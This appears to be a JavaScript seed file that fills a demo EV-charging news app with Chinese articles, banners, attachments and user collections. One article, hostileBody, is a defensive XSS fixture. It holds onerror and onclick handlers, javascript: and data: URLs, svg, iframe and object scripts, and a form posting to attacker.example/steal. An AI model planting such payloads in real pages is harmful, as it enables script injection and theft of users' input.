// Content items of every zone: news "2", courses "1", electric-vehicle data "12" and the home banner "3".
// Other data modules may add items of their own zones to db.news once this seed has run.
const ZONE_NAMES = { 1: '充电课程', 2: '资讯', 3: 'Banner', 12: '电动汽车数据' }
const ATT = 'att/tarvumo/attchment/view?attId='

// attachment id -> file under demo/static
export const newsAttachments = [
  ['B001', 'pelzo/img/banner-1.png'], ['B002', 'pelzo/img/banner-2.png'], ['B003', 'pelzo/img/banner-3.png'],
  ['C001', 'pelzo/img/news/cover-1.png'], ['C002', 'pelzo/img/news/cover-2.png'], ['C003', 'pelzo/img/news/cover-3.png'],
  ['C004', 'pelzo/img/news/cover-4.png'], ['C005', 'pelzo/img/news/cover-5.png'], ['C006', 'pelzo/img/news/cover-6.png'],
  ['P600', 'pelzo/img/news/photo-600x400.png'], ['P800', 'pelzo/img/news/photo-800x450.png'], ['P480', 'pelzo/img/news/photo-480x480.png'],
  ['VP01', 'pelzo/img/news/poster-1.png'], ['VP02', 'pelzo/img/news/poster-2.png'],
  ['V001', 'pelzo/video/clip-1.mp4'], ['V002', 'pelzo/video/clip-2.mp4'],
]

// An article body as the backend stores it: relative attachment sources, sized and unsized pictures, a video.
export function body(title, n) {
  return [
    `<p>${title}。随着新能源汽车保有量的增长，公共充电设施的建设与运营不断完善，本文介绍相关的最新情况。</p>`,
    `<p><img src="${ATT}P600" width="600" height="400" alt="示意图"></p>`,
    `<p>第${n}期：合理规划充电时间，优先选择夜间低谷时段，既能节省费用，也能减轻电网负担。</p>`,
    `<p><img src="${ATT}P800"/></p>`,
    '<h3>充电小贴士</h3>',
    '<ul><li>充电前检查枪头是否干净</li><li>充满后及时挪车，方便他人</li></ul>',
    `<p><video src="${ATT}V001" poster="${ATT}VP01" autoplay controls></video></p>`,
    '<p>更多内容请访问 <a href="https://example.org/ev-guide">充电指南</a>。</p>',
  ].join('')
}

// Every outside trick the rich-text view must defuse, in one article.
export const hostileBody = [
  '<p>安全测试文章：以下内容来自不可信的来源。</p>',
  '<img src=x onerror="window.__pwned=\'img\'">',
  '<p><a id="js-link" href="javascript:window.__pwned=\'link\'">点此领取优惠</a></p>',
  '<p><a id="data-link" href="data:text/html,<script>alert(1)</script>">数据链接</a></p>',
  '<svg><script>window.__pwned="svg"</script><circle r="5"></circle></svg>',
  '<iframe src="javascript:parent.__pwned=\'frame\'"></iframe>',
  '<object data="javascript:window.__pwned=\'object\'"></object>',
  '<form action="https://attacker.example/steal"><input name="p"><button>提交</button></form>',
  '<style>body{display:none!important}</style>',
  '<div id="evil-div" onclick="window.__pwned=\'div\'" style="position:fixed;inset:0">覆盖层</div>',
  `<video src="${ATT}V002" autoplay onplay="window.__pwned='video'"></video>`,
  '<img src="att/tarvumo/attchment/view?attId=P480" width="100%" height="200">',
  '<img src="att/tarvumo/attchment/view?attId=P480" width="0" height="120">',
  '<p><a id="ok-link" href="https://example.org/safe">正常链接</a></p>',
].join('')

const SOURCES = ['江西电动汽车协会', '南昌市能源局', '充电服务中心', '新能源汽车周刊']
const TOPICS = ['充电', '电价', '续航', '电池', '快充', '换电', '出行', '补贴']
const pad = n => String(n).padStart(2, '0')

// One item of a zone; `i` picks the card case so that every case shows up.
function item(zone, i, extra = {}) {
  const n = i + 1
  const topic = TOPICS[i % TOPICS.length]
  const base = {
    newsId: `N${zone}${String(n).padStart(3, '0')}`,
    id: `R${zone}-${n}`,
    title: `${ZONE_NAMES[zone]}${n}：${topic}${['新政解读', '使用指南', '常见问题', '数据速览', '案例分享'][i % 5]}，了解${topic}的方方面面`,
    zoneType: String(zone),
    zoneName: ZONE_NAMES[zone],
    contentType: [3, 1, 2, 4][i % 4],
    contentStatus: '1',
    coverAttrId: null,
    coverPhotoId: '',
    degest: `${topic}相关的要点摘要：第${n}篇带你快速了解${topic}的规则、费用与注意事项，出行更安心。`,
    source: SOURCES[i % SOURCES.length],
    pubTime: `2024-${pad(6 - Math.floor(i / 28))}-${pad(28 - (i % 28))} ${pad(8 + (i % 10))}:30:00`,
    viewCount: 100 + ((i * 137) % 900),
    isTop: 0,
    text: `${topic}视频：一分钟看懂${topic}。`,
  }
  // cases by position: text, picture, video, "3" without a cover
  const cases = [
    { contentStatus: '1' },
    { contentStatus: '3', coverAttrId: `C00${(i % 6) + 1}` },
    { contentStatus: '2', coverAttrId: i % 2 ? 'V002' : 'V001', coverPhotoId: i % 2 ? 'VP02' : 'VP01' },
    { contentStatus: '3', coverAttrId: null },
    { contentStatus: '1', coverAttrId: 'C001' },
  ]
  const out = { ...base, ...cases[i % cases.length], ...extra }
  out.content = out.content ?? body(out.title, n)
  // a field set to undefined is one the server leaves out
  for (const k of Object.keys(out)) if (out[k] === undefined) delete out[k]
  return out
}

function zone(code, count, specials = {}) {
  return Array.from({ length: count }, (_, i) => item(code, i, specials[i] ?? {}))
}

export const banner = [
  { newsId: 'N3001', title: '绿色出行 充电无忧', zoneType: '3', zoneName: 'Banner', contentType: '1', contentStatus: '1', coverAttrId: 'B001', coverPhotoId: 'B001', pubTime: '2024-05-20 09:00:00', viewCount: 1280, isTop: '1' },
  { newsId: 'N3002', title: '夜间充电 低谷电价', zoneType: '3', zoneName: 'Banner', contentType: '4', contentStatus: '3', coverAttrId: 'B002', coverPhotoId: 'B002', pubTime: '2024-05-18 10:30:00', viewCount: 864, isTop: '0' },
  { newsId: 'N3003', title: '新手充电教程', zoneType: '3', zoneName: 'Banner', contentType: '2', contentStatus: '2', coverAttrId: 'B003', coverPhotoId: 'B003', pubTime: '2024-05-15 14:00:00', viewCount: 2310, isTop: '0' },
]

export const news = [
  ...zone(2, 25, {
    0: { isTop: 1, title: '置顶：全省充电设施建设提速，新增公共充电桩超万台' },
    1: { isTop: '1' },
    2: { isTop: 1, contentType: 4 },
    5: { contentType: '3' },
    6: { contentType: '3' },
    7: { contentType: undefined, source: undefined },
    8: { contentStatus: undefined },
    9: { contentStatus: '4', isTop: 1 },
    12: { contentType: '3' },
    13: { pubTime: undefined, viewCount: undefined },
    20: { title: '安全测试：来源不可信的文章', contentStatus: '1', content: hostileBody },
    23: { content: '<p>一篇只有文字的短讯，没有图片。</p><p>附件不在本站：<img src="https://example.org/outside.png" width="300"></p>' },
  }),
  ...zone(1, 20, { 0: { isTop: 1 }, 3: { source: undefined }, 7: { contentStatus: '2', coverAttrId: 'V002', coverPhotoId: 'VP02' } }),
  ...zone(12, 12, { 1: { isTop: '1' }, 4: { contentType: '3' } }),
]

// every card case across the zones, and one item (N12010) that only the star's browser test toggles
export const sampleCollections = ['N12010', 'N2001', 'N2002', 'N2003', 'N1001', 'N1002', 'N1008', 'N12001', 'N2005', 'N2010', 'N2009', 'N12003']

/** Puts the content of every zone, its pictures and clips, and empty collections into a fresh database. */
export function seed(db) {
  // the banner's list answers stay as they were: its bodies are made when an article is opened
  db.news = [...banner.map(n => ({ ...n })), ...news.map(n => ({ ...n }))]
  for (const [id, file] of newsAttachments) db.attachments.set(id, file)
  // collections per user: newsIds, newest first; the sample driver has two pages of them
  for (const u of db.users) u.collections = u.collections ?? []
  const driver = db.users.find(u => u.userName === 'driver01')
  if (driver) driver.collections = [...sampleCollections]
}
